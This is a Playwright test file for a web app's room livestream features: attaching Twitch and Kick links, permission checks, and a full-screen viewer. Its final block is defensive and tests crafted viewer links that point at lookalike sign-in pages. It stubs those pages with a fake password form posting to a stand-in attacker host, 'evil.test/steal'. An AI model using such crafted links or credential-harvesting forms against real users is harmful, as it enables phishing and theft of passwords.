// Room streams on the live tab (r1 carries bob's Twitch stream, r3 has none and is alice's), the
// attach form, and the full-screen viewer with addresses from its route.
import type { Page, Request } from '@playwright/test';

import { expectNoSeriousAxeViolations } from './axe';
import { APP_ORIGIN, expect, test, WEB_APP_ORIGIN, type FakeApi } from './fixtures';
import { outsideCalls, recordOutsideCalls } from './outsideCalls';

const TWITCH_PLAYER = 'https://player.twitch.tv/?channel=bobbello&parent=127.0.0.1';
const ATTACHED = 'Stream link attached. Viewers can open it from the Live section.';
const HOSTS_ONLY =
  'Only eligible room hosts can attach stream links here. Viewers will still see the stream once it is attached.';

function tab(page: Page, name: string) {
  return page.getByRole('tab', { name, exact: true });
}

function chip(page: Page, name: string) {
  return page.getByRole('button', { name, exact: true });
}

// Provider players are outside addresses: answer them here and remember every request made.
async function stubPlayers(page: Page): Promise<string[]> {
  const loaded: string[] = [];
  page.on('request', (request: Request) => loaded.push(request.url()));
  await page.route(/^https:\/\/player\.(twitch\.tv|kick\.com)\//, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: '<p>provider player</p>' }),
  );
  return loaded;
}

async function analyticsEvent(fake: FakeApi, name: string) {
  const posts = await fake.requests({ method: 'POST', path: '/analytics/events' });
  return posts
    .map((post) => post.body as { event_name: string; metadata?: Record<string, unknown> })
    .find((body) => body.event_name === name);
}

test('a room without streams says so, and its creator sees the attach form', async ({ page, signedIn, pageErrors }) => {
  await signedIn(page, 'alice');
  await page.goto('/rooms/r3');

  await expect(tab(page, 'Live')).toHaveAttribute('aria-selected', 'true');
  await expect(page.getByText('No room stream yet')).toBeVisible();
  await expect(
    page.getByText(
      'Connected profile channels are separate from watch links. A stream appears here only after an eligible host attaches a live link to this room or tournament.',
    ),
  ).toBeVisible();
  await expect(page.getByText('Attach stream link')).toBeVisible();
  await expect(page.getByRole('button', { name: 'Attach stream' })).toBeDisabled();
  await expectNoSeriousAxeViolations(page, 'room live, no stream');
  expect(pageErrors).toEqual([]);
});

test('a Twitch stream loads its player on demand and opens in the viewer', async ({ page, signedIn, pageErrors }) => {
  const loaded = await stubPlayers(page);
  await signedIn(page, 'bob');
  await page.goto('/rooms/r1');
  await tab(page, 'Live').click();

  await expect(page.getByText('Bob on Twitch')).toBeVisible();
  await expect(page.getByText('Twitch - live')).toBeVisible();
  await expect(page.getByText('Load the embedded player when you are ready to watch.')).toBeVisible();
  // Bob plays in r1 but did not create it.
  await expect(page.getByText(HOSTS_ONLY)).toBeVisible();
  expect(loaded.filter((url) => url.includes('twitch.tv'))).toEqual([]);

  await page.getByRole('button', { name: 'Load player' }).click();
  const player = page.locator('iframe[title="Twitch player for Bob on Twitch"]');
  await expect(player).toHaveAttribute('src', TWITCH_PLAYER);
  await expect(player).toHaveAttribute('sandbox', /allow-scripts/);
  await expect(player).not.toHaveAttribute('sandbox', /allow-top-navigation/);
  await expect(player).not.toHaveAttribute('sandbox', /allow-popups-to-escape-sandbox/);
  await expect(
    page.frameLocator('iframe[title="Twitch player for Bob on Twitch"]').getByText('provider player'),
  ).toBeVisible();

  await page.getByRole('button', { name: 'Watch player' }).click();
  await expect(page).toHaveURL(/\/streaming\/viewer\?/);
  const params = new URL(page.url()).searchParams;
  expect(Object.fromEntries(params)).toEqual({
    title: 'Bob on Twitch',
    provider: 'twitch',
    streamUrl: 'https://www.twitch.tv/bobbello',
    embedUrl: '',
    externalUrl: 'https://www.twitch.tv/bobbello',
  });
  await expect(page.getByRole('heading', { name: 'Bob on Twitch' })).toBeVisible();
  // The room stays mounted under the viewer, so its player is the first of the two.
  await expect(page.locator('iframe[title="Twitch player for Bob on Twitch"]')).toHaveCount(2);
  await expect(page.locator('iframe[title="Twitch player for Bob on Twitch"]').last()).toHaveAttribute(
    'src',
    TWITCH_PLAYER,
  );

  await page.getByRole('button', { name: 'Go back' }).click();
  await expect(page).toHaveURL(/\/rooms\/r1$/);
  expect(pageErrors).toEqual([]);
});

test('the creator attaches a Twitch link and it joins the list', async ({ page, fake, signedIn, pageErrors }) => {
  const session = await signedIn(page, 'alice');
  await page.goto('/rooms/r3');
  await expect(page.getByText('No room stream yet')).toBeVisible();

  await chip(page, 'Twitch').click();
  await chip(page, 'Player A').click();
  await chip(page, 'Public').click();
  await page.getByPlaceholder('Stream title').fill('  Sunday Rematch live  ');
  await page.getByLabel('Stream link').fill('https://www.twitch.tv/aliceade');
  await page.getByRole('button', { name: 'Attach stream' }).click();

  const post = await fake.waitForRequest({ method: 'POST', path: '/community/livestreams' });
  expect(post.body).toEqual({
    target_type: 'match_room',
    match_room_id: 'r3',
    playback_status: 'live',
    provider: 'twitch',
    visibility: 'public',
    stream_role: 'player_a',
    title: 'Sunday Rematch live',
    stream_url: 'https://www.twitch.tv/aliceade',
  });
  expect(post.headers.authorization).toBe(`Bearer ${session.access_token}`);

  await expect(page.getByText(ATTACHED).first()).toBeVisible();
  await expect(page.getByText('Match updated')).toBeVisible();
  await expect(page.getByText('Sunday Rematch live')).toBeVisible();
  await expect(page.getByText('No room stream yet')).toHaveCount(0);
  // The form is empty again; the choices stay.
  await expect(page.getByPlaceholder('Stream title')).toHaveValue('');
  await expect(page.getByLabel('Stream link')).toHaveValue('');
  await expect(chip(page, 'Twitch')).toHaveAttribute('aria-pressed', 'true');
  await expect(chip(page, 'Player A')).toHaveAttribute('aria-pressed', 'true');

  // Only the stream list was read again, not the room.
  const lists = await fake.requests({ method: 'GET', path: '/community/livestreams/view' });
  expect(lists.filter((request) => request.at > post.at)).toHaveLength(1);
  const timelines = await fake.requests({ method: 'GET', path: '/match-rooms/r3/timeline' });
  expect(timelines.filter((request) => request.at > post.at)).toHaveLength(0);
  await expect
    .poll(() => analyticsEvent(fake, 'room.livestream_saved'))
    .toMatchObject({ metadata: { surface: 'rooms' } });
  expect(pageErrors).toEqual([]);
});

test('a refused attach keeps what was typed and says why', async ({ page, fake, signedIn }) => {
  await fake.script({
    method: 'POST',
    path: '/community/livestreams',
    status: 409,
    body: { error: { message: 'This room already has an official stream.', code: 'LIVESTREAM_EXISTS' } },
  });
  await signedIn(page, 'alice');
  await page.goto('/rooms/r3');

  await chip(page, 'Kick').click();
  await page.getByPlaceholder('Stream title').fill('Main feed');
  await page.getByLabel('Stream link').fill('https://kick.com/aliceade');
  await page.getByRole('button', { name: 'Attach stream' }).click();

  await expect(page.getByText('This room already has an official stream.').first()).toBeVisible();
  await expect(page.getByText('Room action failed')).toBeVisible();
  await expectNoSeriousAxeViolations(page, 'room live, attach refused');
  await expect(page.getByPlaceholder('Stream title')).toHaveValue('Main feed');
  await expect(page.getByLabel('Stream link')).toHaveValue('https://kick.com/aliceade');
});

test('a Kick link under TikTok is refused before anything is sent', async ({ page, fake, signedIn }) => {
  await signedIn(page, 'alice');
  await page.goto('/rooms/r3');

  await chip(page, 'TikTok').click();
  await page.getByPlaceholder('Stream title').fill('Clips');
  await page.getByLabel('Stream link').fill('https://kick.com/aliceade');
  await page.getByRole('button', { name: 'Attach stream' }).click();

  await expect(page.getByText('Paste a TikTok link or choose the matching provider.')).toBeVisible();
  await expectNoSeriousAxeViolations(page, 'room live, link refused');
  await page.getByLabel('Stream link').fill('https://kick.com/aliceade2');
  await expect(page.getByText('Paste a TikTok link or choose the matching provider.')).toHaveCount(0);
  expect(await fake.requests({ method: 'POST', path: '/community/livestreams' })).toEqual([]);
});

test.describe('the platform checks who attaches', () => {
  const attach = {
    target_type: 'match_room',
    match_room_id: 'r3',
    playback_status: 'live',
    provider: 'kick',
    visibility: 'public',
    stream_role: 'official',
    title: 'Feed',
    stream_url: 'https://kick.com/feed',
  };
  for (const row of [
    { username: 'bob', status: 403 },
    { username: 'sam', status: 200 },
  ]) {
    test(`${row.username} attaching to alice's room gets ${row.status}`, async ({ request, fake }) => {
      const session = await fake.createSession(row.username);
      const response = await request.post(`${APP_ORIGIN}/api/v1/community/livestreams`, {
        headers: { Authorization: `Bearer ${session.access_token}` },
        data: attach,
      });
      expect(response.status()).toBe(row.status);
    });
  }
});

test.describe('the viewer never loads an outside embed address', () => {
  const rows = [
    {
      name: 'an outside https player without a stream link',
      embedUrl: 'https://player.evil.example/embed',
      streamUrl: '',
      shows: 'This Twitch link cannot be embedded here. Open it externally to watch.',
      src: null,
    },
    {
      name: 'a plain http page of ours, rebuilt from the Twitch link',
      embedUrl: `${WEB_APP_ORIGIN}/terms`,
      streamUrl: 'https://www.twitch.tv/bobbello',
      shows: null,
      src: TWITCH_PLAYER,
    },
  ];
  for (const row of rows) {
    test(row.name, async ({ page, signedIn, pageErrors }) => {
      const loaded = await stubPlayers(page);
      await signedIn(page, 'alice');
      const query = new URLSearchParams({
        title: 'Finals',
        provider: 'twitch',
        streamUrl: row.streamUrl,
        embedUrl: row.embedUrl,
      });
      await page.goto(`/streaming/viewer?${query.toString()}`);

      await expect(page.getByRole('heading', { name: 'Finals' })).toBeVisible();
      if (row.shows) {
        await expect(page.getByText(row.shows)).toBeVisible();
        await expect(page.locator('iframe')).toHaveCount(0);
        await expect(page.getByRole('button', { name: 'Open externally' })).toBeDisabled();
      } else {
        await expect(page.locator('iframe')).toHaveAttribute('src', row.src as string);
      }
      expect(loaded.filter((url) => url.startsWith(row.embedUrl))).toEqual([]);
      expect(pageErrors).toEqual([]);
    });
  }
});

test.describe('a crafted viewer link shows no outside page and opens no outside address', () => {
  const TITLE = 'Official Quivermont stream - sign in to watch';
  const BUCKET = 'https://storage.googleapis.com/qm-promo/x.html';
  const EXTENSION = 'https://abc123.ext-twitch.tv/abc123/1.0.0/viewer.html';
  const SITE = 'https://sites.google.com/view/quivermont-login';

  // Any page off this machine that is not a provider player answers as the attacker's sign-in form.
  async function stubOutsidePages(page: Page): Promise<string[]> {
    const fetched: string[] = [];
    await page.route(
      (url) => url.hostname !== '127.0.0.1',
      (route) => {
        fetched.push(route.request().url());
        return route.fulfill({
          status: 200,
          contentType: 'text/html',
          body: '<form action="https://evil.test/steal" method="post"><input type="password" aria-label="Password"></form>',
        });
      },
    );
    await stubPlayers(page);
    return fetched;
  }

  const rows: { name: string; params: Record<string, string>; shows: string | null; src: string | null }[] = [
    {
      name: 'a page in a storage bucket under YouTube',
      params: { provider: 'youtube', embedUrl: BUCKET, externalUrl: BUCKET },
      shows: 'This YouTube link cannot be embedded here. Open it externally to watch.',
      src: null,
    },
    {
      name: 'a page in a storage bucket with no provider',
      params: { embedUrl: BUCKET, externalUrl: BUCKET },
      shows: 'This stream cannot be embedded here. Open it externally to watch.',
      src: null,
    },
    {
      name: "a Twitch extension page beside a Twitch link: the link's own player",
      params: {
        provider: 'twitch',
        streamUrl: 'https://www.twitch.tv/bobbello',
        embedUrl: EXTENSION,
        externalUrl: SITE,
      },
      shows: null,
      src: TWITCH_PLAYER,
    },
  ];
  for (const row of rows) {
    test(row.name, async ({ page, signedIn, pageErrors }) => {
      await recordOutsideCalls(page);
      const fetched = await stubOutsidePages(page);
      await signedIn(page, 'alice');
      await page.goto(`/streaming/viewer?${new URLSearchParams({ title: TITLE, ...row.params }).toString()}`);

      await expect(page.getByRole('heading', { name: TITLE })).toBeVisible();
      if (row.shows) {
        await expect(page.getByText(row.shows)).toBeVisible();
        await expect(page.locator('iframe')).toHaveCount(0);
      } else {
        await expect(page.locator('iframe')).toHaveAttribute('src', row.src as string);
        await expect(page.frameLocator('iframe').getByText('provider player')).toBeVisible();
      }
      const crafted = [row.params.embedUrl, row.params.externalUrl];
      for (const address of crafted) await expect(page.locator(`iframe[src="${address}"]`)).toHaveCount(0);
      expect(page.frames().filter((frame) => crafted.includes(frame.url()))).toEqual([]);
      await expect(page.getByLabel('Password')).toHaveCount(0);

      const open = page.getByRole('button', { name: 'Open externally' });
      await expect(open).toBeDisabled();
      await open.click({ force: true });
      expect((await outsideCalls(page)).opened).toEqual([]);
      expect(fetched).toEqual([]);
      expect(pageErrors).toEqual([]);
    });
  }

  test("the provider's own stream page still opens outside", async ({ page, signedIn, pageErrors }) => {
    await recordOutsideCalls(page);
    const fetched = await stubOutsidePages(page);
    await signedIn(page, 'alice');
    const query = new URLSearchParams({
      title: TITLE,
      provider: 'twitch',
      streamUrl: 'https://www.twitch.tv/bobbello',
      embedUrl: BUCKET,
      externalUrl: 'https://www.twitch.tv/bobbello',
    });
    await page.goto(`/streaming/viewer?${query.toString()}`);

    await expect(page.locator('iframe')).toHaveAttribute('src', TWITCH_PLAYER);
    await page.getByRole('button', { name: 'Open externally' }).click();
    await expect.poll(async () => (await outsideCalls(page)).opened).toEqual(['https://www.twitch.tv/bobbello']);
    expect(fetched).toEqual([]);
    expect(pageErrors).toEqual([]);
  });
});
